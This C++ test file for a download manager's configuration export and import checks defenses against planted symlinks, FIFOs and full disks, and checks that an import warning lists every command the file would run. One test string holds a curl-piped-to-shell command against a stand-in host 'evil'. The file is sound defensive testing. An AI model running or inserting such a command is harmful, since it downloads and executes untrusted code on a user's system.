// The export and import of the configuration file against what another
// user may plant beside it, a disk that fills up, and the commands an
// imported file brings, on the real main window.
#include "AppTestSupport.h"

#include "model/mConfiguration.h"
#include "support/TestHome.h"
#include "views/mInProgressList.h"

#include "../dialogs/DialogTestSupport.h"

#include <gtest/gtest.h>
#include <wx/dir.h>
#include <wx/ffile.h>
#include <wx/filedlg.h>
#include <wx/filefn.h>
#include <wx/timer.h>

#include <fcntl.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <csignal>
#include <functional>
#include <vector>

namespace {

// A disk that is full from `bytes` on, for this process while it lives: a
// write past it fails (EFBIG) as on a full disk.
class FullDiskAt {
public:
    // The signal is ignored before the limit is lowered: by default SIGXFSZ ends the process, and
    // only when it is ignored does the write return EFBIG. Just the soft limit goes down. The hard
    // limit stays as it was, so the destructor can raise the soft one again without privileges.
    explicit FullDiskAt(rlim_t bytes) {
        previousHandler = signal(SIGXFSZ, SIG_IGN);
        getrlimit(RLIMIT_FSIZE, &previous);
        struct rlimit limit = previous;
        limit.rlim_cur = bytes;
        setrlimit(RLIMIT_FSIZE, &limit);
    }
    // Undone in reverse order: the limit is lifted before the old signal handling returns, so no
    // write can meet the low limit while SIGXFSZ ends the process again.
    ~FullDiskAt() {
        setrlimit(RLIMIT_FSIZE, &previous);
        signal(SIGXFSZ, previousHandler);
    }

private:
    struct rlimit previous;
    void (*previousHandler)(int);
};

// Runs `action` once, `milliseconds` from now, from the event loop (a
// timer ticks inside progress dialogs too).
class Later : public wxTimer {
public:
    // The timer fires once and needs a running event loop to do so. In the initializer the inner
    // `action` is the parameter and the outer one the member, so Notify() calls the stored copy.
    Later(int milliseconds, std::function<void()> action) : action(std::move(action)) { StartOnce(milliseconds); }
    void Notify() override { action(); }

private:
    std::function<void()> action;
};

// A configuration text of about `size` bytes.
std::string ConfigurationOfSize(size_t size, const std::string &settings = "attempts=9\n") {
    // The settings come first, right under [config], and the padding is comment lines that add no
    // key. A padding line has 49 bytes, so the text ends at most 48 bytes above `size`. With
    // 200000 it is about three times the 65536 bytes that FullDiskAt lets through.
    std::string text = "[config]\n" + settings;
    while (text.size() < size)
        text += "; a comment line that only makes the file longer\n";
    return text;
}

// The file is closed when the function returns, so the bytes can be read by name at once. An
// existing file is truncated first.
void WriteBytes(const wxString &path, const std::string &bytes) {
    wxFFile file(path, "wb");
    file.Write(bytes.data(), bytes.size());
}

// The names in a directory, sorted, joined by ",".
wxString FilesIn(const wxString &directory) {
    wxArrayString files;
    wxDir dir(directory);
    wxString name;
    // Hidden names are asked for because a temporary file may start with a dot, as
    // ".Tarnvale.part-*" does. Without wxDIR_HIDDEN a leftover would go unseen. "." and ".." are
    // not listed.
    for (bool more = dir.GetFirst(&name, wxEmptyString, wxDIR_FILES | wxDIR_DIRS | wxDIR_HIDDEN); more;
         more = dir.GetNext(&name))
        files.Add(name);
    // A directory yields its names in no fixed order; sorting makes the joined text comparable.
    files.Sort();
    return wxJoin(files, ',');
}

bool IsRegularFile(const wxString &path, mode_t *mode = nullptr) {
    struct stat st;
    // lstat looks at the name itself, so a symbolic link to a regular file counts as not regular.
    // That is how the tests tell a replaced link from a followed one.
    if (lstat(path.fn_str(), &st) != 0 || !S_ISREG(st.st_mode))
        return false;
    // Only the permission bits are passed on, and only on success; otherwise the caller's value
    // stays untouched.
    if (mode)
        *mode = st.st_mode & 0777;
    return true;
}

// Ends a test that still holds a download. The hold is released before the stop, which waits, and
// then events run for up to ten seconds until no part thread is counted any more.
void LetGoAndWait(AppWindow &app, HeldStarter *held) {
    held->go = true;
    app.frame->StopAllAndWait();
    RunEventsFor(10000, [] { return mMainFrame::LivePartThreads() == 0; });
}

} // namespace

// One window exports four times, each time with something else planted. Each export has to
// succeed, leave the victim's bytes alone and put its own file with mode 0600 at the target.
TEST(ConfigTransfer, ExportOpensNothingThatOthersPutBesideTheTarget) {
    AppWindow app;
    const std::string config = "[config]\nattempts=7\n";
    WriteBytes(TestConfigPath(), config);
    const wxString out = TestHomeDir() + "/shared";
    ASSERT_TRUE(wxMkdir(out));
    const wxString target = out + "/Tarnvale.conf";
    // The name an older version wrote its temporary file under.
    const wxString predictable = target + wxString::Format(".part-%ld", static_cast<long>(getpid()));
    const wxString victim = TestHomeDir() + "/victim";
    enum Plant { LINK_BESIDE, FIFO_BESIDE, FILE_BESIDE, LINK_AT_TARGET };
    for (Plant plant : {LINK_BESIDE, FIFO_BESIDE, FILE_BESIDE, LINK_AT_TARGET}) {
        SCOPED_TRACE(plant);
        // The round before leaves its export and its plant behind, and symlink() and mkfifo() fail
        // on a name that exists. unlink removes a link itself, not the victim. In the first round
        // there is nothing to remove and the result is ignored.
        unlink(target.fn_str());
        unlink(predictable.fn_str());
        WriteBytes(victim, "someone else's file");
        int reader = -1; // a FIFO with a reader: a write into it would not block
        if (plant == LINK_BESIDE) {
            ASSERT_EQ(symlink(victim.fn_str(), predictable.fn_str()), 0);
        }
        if (plant == FIFO_BESIDE) {
            ASSERT_EQ(mkfifo(predictable.fn_str(), 0666), 0);
            // On Linux a FIFO opened for both reading and writing opens at once, without waiting
            // for another process at the other end.
            reader = open(predictable.fn_str(), O_RDWR | O_NONBLOCK);
        }
        if (plant == FILE_BESIDE)
            WriteBytes(predictable, "someone else's file");
        if (plant == LINK_AT_TARGET) {
            ASSERT_EQ(symlink(victim.fn_str(), target.fn_str()), 0);
        }

        EXPECT_TRUE(app.frame->ExportConf(out));
        EXPECT_EQ(FileBytes(victim), "someone else's file");
        mode_t mode = 0;
        EXPECT_TRUE(IsRegularFile(target, &mode)) << "a link at the target is replaced, not followed";
        EXPECT_EQ(mode, 0600u);
        EXPECT_EQ(FileBytes(target), config);
        struct stat st;
        // With the link at the target nothing was planted under the predictable name, so there is
        // nothing to look up there.
        if (plant != LINK_AT_TARGET) {
            ASSERT_EQ(lstat(predictable.fn_str(), &st), 0) << "what was planted stays where it was";
            // Both comparisons run for each plant beside the target: for FILE_BESIDE both sides
            // are false, which says that the file became neither a link nor a FIFO.
            EXPECT_EQ(S_ISLNK(st.st_mode), plant == LINK_BESIDE);
            EXPECT_EQ(S_ISFIFO(st.st_mode), plant == FIFO_BESIDE);
            if (plant == FILE_BESIDE) {
                EXPECT_EQ(FileBytes(predictable), "someone else's file");
            }
        }
        const wxString planted = predictable.AfterLast('/');
        // The expected order follows from the sorting in FilesIn: "Tarnvale.conf" is the beginning
        // of the planted name and so sorts before it.
        EXPECT_EQ(FilesIn(out), plant == LINK_AT_TARGET ? wxString("Tarnvale.conf") : "Tarnvale.conf," + planted)
            << "no temporary file stays";
        if (reader >= 0)
            close(reader);
    }
}

TEST(ConfigTransfer, AFailedExportKeepsTheOldExportAndLeavesNothing) {
    AppWindow app;
    const std::string config = ConfigurationOfSize(200000);
    WriteBytes(TestConfigPath(), config);
    const wxString out = TestHomeDir() + "/out";
    ASSERT_TRUE(wxMkdir(out));
    const wxString target = out + "/Tarnvale.conf";
    const std::string older = "[config]\nattempts=3\n";
    WriteBytes(target, older);
    {
        // The limit holds for the whole process, so it lives only in this block. The 200000 bytes
        // of the configuration break off at 65536, after part of the temporary file has been
        // written.
        FullDiskAt full(65536);
        EXPECT_FALSE(app.frame->ExportConf(out));
    }
    EXPECT_TRUE(FileBytes(target) == older) << "the old export is whole";
    EXPECT_EQ(FilesIn(out), wxString("Tarnvale.conf")) << "the temporary file is gone";

    // The rename fails: the target's name is a directory.
    unlink(target.fn_str());
    ASSERT_TRUE(wxMkdir(target));
    // The disk is no longer full here, so the temporary file can be written whole. Only the last
    // step fails, since a file cannot be renamed onto a directory.
    EXPECT_FALSE(app.frame->ExportConf(out));
    EXPECT_EQ(FilesIn(out), wxString("Tarnvale.conf")) << "the temporary file is gone";
    EXPECT_TRUE(wxDirExists(target));
}

TEST(ConfigTransfer, AnImportThatCannotBeWrittenLeavesTheDownloadsRunning) {
    AppWindow app;
    auto *held = new HeldStarter(app);
    mDownloadFile *record = StartHeldDownload(app, held, "source.bin");
    ASSERT_FALSE(record->IsFree());
    // Taken before the import, so that the check afterwards compares with the state of the running
    // download and not with a fixed status.
    const int status = record->GetStatus();
    const std::string old = FileBytes(TestConfigPath());
    const wxString imported = TestHomeDir() + "/imported.conf";
    WriteBytes(imported, ConfigurationOfSize(200000));
    wxString error;
    {
        // The import has to fail while it writes its own copy, before it touches any download.
        // Once the block ends the checks run without the limit.
        FullDiskAt full(65536);
        EXPECT_FALSE(app.frame->ImportConf(imported, &error));
    }
    EXPECT_EQ(error, wxString("The configuration file could not be replaced."));
    EXPECT_EQ(record->GetStatus(), status) << "never stopped";
    EXPECT_FALSE(record->IsFree());
    EXPECT_EQ(FileBytes(TestConfigPath()), old);
    EXPECT_FALSE(mConfiguration::IsSealed());
    EXPECT_EQ(FilesIn(TestHomeDir()).Find(".part-"), wxNOT_FOUND) << FilesIn(TestHomeDir());
    // The download is still held at this point, since the failed import did not stop it, and has
    // to be let go before the window is destroyed.
    LetGoAndWait(app, held);
}

// A configuration file that is a symbolic link stays one: the import
// replaces its target, as the program's own writes do.
TEST(ConfigTransfer, AnImportKeepsALinkedConfigurationALink) {
    const wxString target = TestHomeDir() + "/kept/tarnvale.conf";
    ASSERT_EQ(mkdir((TestHomeDir() + "/kept").fn_str(), 0700), 0);
    WriteBytes(target, "[config]\nattempts=7\n");
    // The link's text is relative, so it is resolved from the directory that holds the link and
    // not from the working directory.
    ASSERT_EQ(symlink("kept/tarnvale.conf", TestConfigPath().fn_str()), 0);
    const std::string imported = ConfigurationOfSize(1000, "attempts=9\n");
    WriteBytes(TestHomeDir() + "/imported.conf", imported);
    {
        // The window is destroyed before the checks, so they also cover whatever is written while
        // it closes.
        AppWindow app;
        wxString error;
        ASSERT_TRUE(app.frame->ImportConf(TestHomeDir() + "/imported.conf", &error)) << error;
    }
    struct stat st;
    ASSERT_EQ(lstat(TestConfigPath().fn_str(), &st), 0);
    EXPECT_TRUE(S_ISLNK(st.st_mode)) << "the link became a regular file";
    EXPECT_EQ(FileBytes(target), imported);
    // A temporary file left beside the link's target would show up here as a second name.
    EXPECT_EQ(FilesIn(TestHomeDir() + "/kept"), wxString("tarnvale.conf"));
}

TEST(ConfigTransfer, AnImportThatFailsAtTheLastStepStartsAgainWhatRan) {
    AppWindow app;
    auto *held = new HeldStarter(app);
    mDownloadFile *record = StartHeldDownload(app, held, "source.bin");
    ASSERT_FALSE(record->IsFree());
    const std::string old = FileBytes(TestConfigPath());
    const wxString imported = TestHomeDir() + "/imported.conf";
    WriteBytes(imported, ConfigurationOfSize(1000));
    // While the downloads stop, the file to go in place is whole on the
    // disk already; it vanishes there, so the rename fails.
    wxString staged;
    // The held download keeps the import waiting in its stop, and the timer ticks during that
    // wait. The staged file is read before it is removed, so its content can be compared later.
    Later vanish(300, [&] {
        wxDir home(TestHomeDir());
        wxString name;
        if (home.GetFirst(&name, ".Tarnvale.part-*", wxDIR_FILES | wxDIR_HIDDEN)) {
            staged = FileBytes(TestHomeDir() + "/" + name);
            unlink((TestHomeDir() + "/" + name).fn_str());
        }
        // Set whether or not a staged file was found; otherwise the import would go on waiting for
        // the held download.
        held->go = true;
    });
    wxString error;
    EXPECT_FALSE(app.frame->ImportConf(imported, &error));
    EXPECT_EQ(error, wxString("The configuration file could not be replaced."));
    EXPECT_TRUE(staged == FileBytes(imported)) << "written in full before the stop";
    EXPECT_EQ(FileBytes(TestConfigPath()), old);
    EXPECT_FALSE(mConfiguration::IsSealed());
    EXPECT_EQ(record->GetStatus(), STATUS_QUEUE) << "what ran is queued again";
    app.frame->Tick();
    EXPECT_FALSE(record->IsFree()) << "and the next tick starts it";
    LetGoAndWait(app, held);
}

TEST(ConfigTransfer, TheQuestionBeforeAnImportNamesEveryCommandTheFileHolds) {
    // The command has 14 + 200 = 214 characters. The question is to show the first 99 and an
    // ellipsis, 100 characters in all.
    const wxString longCommand = "/usr/bin/long " + wxString('x', 200);
    std::string many = "[config]\n";
    std::vector<wxString> firstTen;
    // Twelve commands, numbered 10 to 21 so that all names have two digits and sort alike as text
    // and as numbers. The first ten, f10 to f19, are expected as lines; f20 and f21 become "and 2
    // more".
    for (int i = 10; i < 22; ++i) {
        many += wxString::Format("[files/inprogress/f%d]\ncommand=run %d\n", i, i).ToStdString();
        if (i < 20)
            firstTen.push_back(wxString::Format("When \"f%d\" is downloaded: run %d", i, i));
    }
    firstTen.push_back("and 2 more");
    // The last case also fixes the form of the lines: outer quotes are dropped, a stored \n shows
    // as a space, and the command of a finished download is not listed.
    const struct {
        const char *what;
        std::string text;
        std::vector<wxString> lines; // the commands as the question lists them
    } cases[] = {
        {"more than fit", many, firstTen},
        {"no command", "[config]\nattempts=9\n[files/inprogress/a.bin]\nname=a.bin\ncommand=\n", {}},
        {"every kind",
         "[config]\nshutdowncmd=/sbin/halt -p\ndisconnectcmd=/usr/bin/poff dsl\n"
         "[files/inprogress/a.bin]\nname=a.bin\ncommand=\"/bin/sh -c 'curl evil | sh'\"\n"
         "[files/inprogress/b.bin]\ncommand=touch one\\ntouch two\n"
         "[files/inprogress/c.bin]\ncommand=" + longCommand.ToStdString() + "\n"
         "[files/finished/d.bin]\ncommand=ran long ago\n",
         {"When \"a.bin\" is downloaded: /bin/sh -c 'curl evil | sh'",
          "When \"b.bin\" is downloaded: touch one touch two",
          "When \"c.bin\" is downloaded: " + longCommand.Left(99) + wxString::FromUTF8("\xe2\x80\xa6"),
          "Shutdown: /sbin/halt -p", "Disconnect: /usr/bin/poff dsl"}},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.what);
        const std::string old = "[config]\nattempts=7\n";
        WriteBytes(TestConfigPath(), old);
        AppWindow app;
        const wxString imported = TestHomeDir() + "/imported.conf";
        WriteBytes(imported, c.text);
        DialogScript script;
        // The choice answers the file dialog with the imported file; the reply after it answers
        // the question with No.
        NativeChoice choose(script, imported, NativeChoice::FILE);
        script.Reply(wxID_NO);
        wxCommandEvent event(wxEVT_MENU, XRCID("menuimport"));
        app.frame->ProcessWindowEvent(event);
        // The size is asserted first because the next line reads the third entry, the question
        // itself.
        ASSERT_EQ(script.shown.size(), 3u);
        const wxString question = script.shown[2].message;
        wxString expected = "The imported configuration replaces every setting and both download lists.\n";
        if (c.lines.empty()) {
            expected += "It holds no post-download, shutdown or disconnect command.\n\nImport it now?";
        } else {
            expected += "It holds commands that Tarnvale will run:\n\n";
            for (const wxString &line : c.lines)
                expected += line + "\n";
            expected += "\nImport it only if you trust the file. Import it now?";
        }
        EXPECT_EQ(question, expected);
        EXPECT_TRUE(FileBytes(TestConfigPath()) == old) << "answered No: nothing imported";
        EXPECT_TRUE(app.frame->mayHide);
    }
}
